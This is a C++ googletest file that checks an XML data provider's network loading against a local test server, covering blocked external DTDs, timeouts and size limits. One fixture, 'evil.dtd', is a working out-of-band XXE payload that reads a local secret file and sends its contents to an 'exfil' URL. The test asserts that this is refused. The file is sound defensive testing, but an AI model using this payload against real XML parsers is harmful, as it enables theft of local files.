// Loading over the network through the provider, against a server on
// 127.0.0.1 that the test starts: what came over the network reaches no
// local file, "Network Externals" off fetches nothing a document names,
// and "Network Timeout" and "Network Max Size" end a fetch with the load's
// failure instead of holding the consumer or its memory.
#include "Consumer.h"
#include "HttpServer.h"

#include <gtest/gtest.h>

#include <functional>
#include <string>
#include <vector>

namespace {

constexpr DBPROPID kPropNetworkExternals = DBPROP_NETWORKEXTERNALS;
constexpr DBPROPID kPropNetworkTimeout = DBPROP_NETWORKTIMEOUT;
constexpr DBPROPID kPropNetworkMaxSize = DBPROP_NETWORKMAXSIZE;
constexpr const char* kSecret = "TOPSECRET-0815";

// Each UTF-16 unit is cut down to one char, which is enough for the ASCII phrases looked for in
// the descriptions.
std::string Narrow(const std::u16string& s) { return std::string(s.begin(), s.end()); }

struct NetworkCase {
    const char* name;
    // Sets up the server and returns the document's location.
    std::function<std::string(domtest::HttpServer&)> document;
    // Passed to Open together with the location.
    std::vector<DBPROP> props;
    HRESULT hr;              // of SELECT * FROM t
    // Null skips the check of the description.
    const char* reasonPart;  // in the error description when it fails
    // False asserts nothing about the number of requests. The count is compared with one taken
    // before Open, so true suits only a document that is itself a local file.
    bool bNothingFetched;    // the server saw no request but the document's
};

// Lets googletest print a failing case by its name instead of as raw bytes.
void PrintTo(const NetworkCase& c, std::ostream* os) { *os << c.name; }

// The handler keeps its own copy of body, since it runs after this function has returned.
std::string Served(domtest::HttpServer& server, const std::string& name, const std::string& body) {
    server.Handle(name, [body](domtest::HttpServer::Connection& c) {
        c.Send("HTTP/1.1 200 OK\r\nContent-Type: text/xml\r\nContent-Length: " + std::to_string(body.size()) +
               "\r\nConnection: close\r\n\r\n" + body);
    });
    return server.Url(name);
}

// Two t elements, hence the two rows expected of a load that succeeds.
const std::string kRows = "<r><t a='1'/><t a='2'/></r>";

std::vector<NetworkCase> Cases() {
    return {
        {"dtd_from_the_network_sends_a_file_out",
         [](domtest::HttpServer& s) {
             std::string secret = WriteDocument("secret.txt", kSecret);
             // %f; stands for the text of the local file. Expanding %e; declares x, whose address
             // carries that text in its query, and %x; would then request it. The percent sign
             // before x is written as &#x25; so that x is declared only once e is expanded.
             Served(s, "evil.dtd",
                    "<!ENTITY % f SYSTEM 'file://" + secret + "'>\n<!ENTITY % e \"<!ENTITY &#x25; x SYSTEM '" +
                        s.Url("exfil") + "?d=%f;'>\">\n%e;\n%x;\n");
             return WriteDocument("net-evil.xml", "<!DOCTYPE r SYSTEM '" + s.Url("evil.dtd") + "'>" + kRows);
         },
         {InitBool(kPropValidateOnParse, false)}, DISP_E_EXCEPTION, "may not read local files", false},
        {"dtd_from_the_network",
         [](domtest::HttpServer& s) {
             Served(s, "ok.dtd", "<!ATTLIST t a CDATA #IMPLIED>");
             return WriteDocument("net-ok.xml", "<!DOCTYPE r SYSTEM '" + s.Url("ok.dtd") + "'>" + kRows);
         },
         {InitBool(kPropValidateOnParse, false)}, S_OK, nullptr, false},
        {"dtd_from_the_network_with_network_externals_off",
         [](domtest::HttpServer& s) {
             // The same DTD and rows as the case before, so the different outcome comes from the
             // property alone.
             Served(s, "ok.dtd", "<!ATTLIST t a CDATA #IMPLIED>");
             return WriteDocument("net-off.xml", "<!DOCTYPE r SYSTEM '" + s.Url("ok.dtd") + "'>" + kRows);
         },
         {InitBool(kPropValidateOnParse, false), InitBool(kPropNetworkExternals, false)}, DISP_E_EXCEPTION,
         "local files only", true},
        {"document_whose_headers_never_come",
         [](domtest::HttpServer& s) {
             // Nothing is sent before the pause, so not even a status line arrives.
             s.Handle("late.xml", [](domtest::HttpServer::Connection& c) { c.Pause(30000); });
             return s.Url("late.xml");
         },
         {InitI4(kPropNetworkTimeout, 1)}, DISP_E_EXCEPTION, "timed out", false},
        {"document_larger_than_the_limit",
         [](domtest::HttpServer& s) {
             // 1,048,576 spaces and 17 characters of markup make 1,048,593 bytes, about sixteen
             // times the limit. The document is well formed, so only its size can fail it.
             return Served(s, "big.xml", "<r>" + std::string(1 << 20, ' ') + "<t a='1'/></r>");
         },
         {InitI4(kPropNetworkMaxSize, 65536)}, DISP_E_EXCEPTION, "larger than the limit of 65536 bytes", false},
    };
}

class NetworkLoads : public ::testing::TestWithParam<NetworkCase> {
protected:
    void SetUp() override { RegisterServers(); }
};

TEST_P(NetworkLoads, FailOrLoadAsTheRuleSays) {
    const NetworkCase& c = GetParam();
    domtest::HttpServer server(ScratchDir());
    std::string location = c.document(server);
    // Taken after the case has set up its handlers and before the consumer opens anything.
    size_t cBefore = server.Requests().size();
    CConsumer consumer;
    // Open has to succeed in the failing cases too: the load's failure is expected from the query.
    ASSERT_EQ(S_OK, consumer.Open(location, c.props));
    // Discards any description left from earlier calls, so the one read below belongs to the
    // query.
    TakeErrorDescription();
    CRows rows;
    HRESULT hr = consumer.Query(u"SELECT * FROM t", &rows);
    EXPECT_EQ(c.hr, hr) << std::hex << "0x" << static_cast<uint32_t>(hr);
    std::string description = Narrow(TakeErrorDescription());
    if (c.reasonPart) {
        EXPECT_NE(std::string::npos, description.find(c.reasonPart)) << description;
    }
    if (SUCCEEDED(hr)) {
        EXPECT_EQ(2u, rows.size());
    }
    std::vector<std::string> requests = server.Requests();
    if (c.bNothingFetched) {
        EXPECT_EQ(cBefore, requests.size());
    }
    // Checked for every case, whatever its result: the first search finds a request to that
    // address even without the file's text, the second finds the text in any request.
    for (const std::string& r : requests) {
        EXPECT_EQ(std::string::npos, r.find("exfil")) << r;
        EXPECT_EQ(std::string::npos, r.find(kSecret)) << r;
    }
}

// The case name becomes part of the test's name, so it must be unique and hold only letters,
// digits and underscores.
INSTANTIATE_TEST_SUITE_P(Network, NetworkLoads, ::testing::ValuesIn(Cases()),
                         [](const ::testing::TestParamInfo<NetworkCase>& info) { return std::string(info.param.name); });

}  // namespace
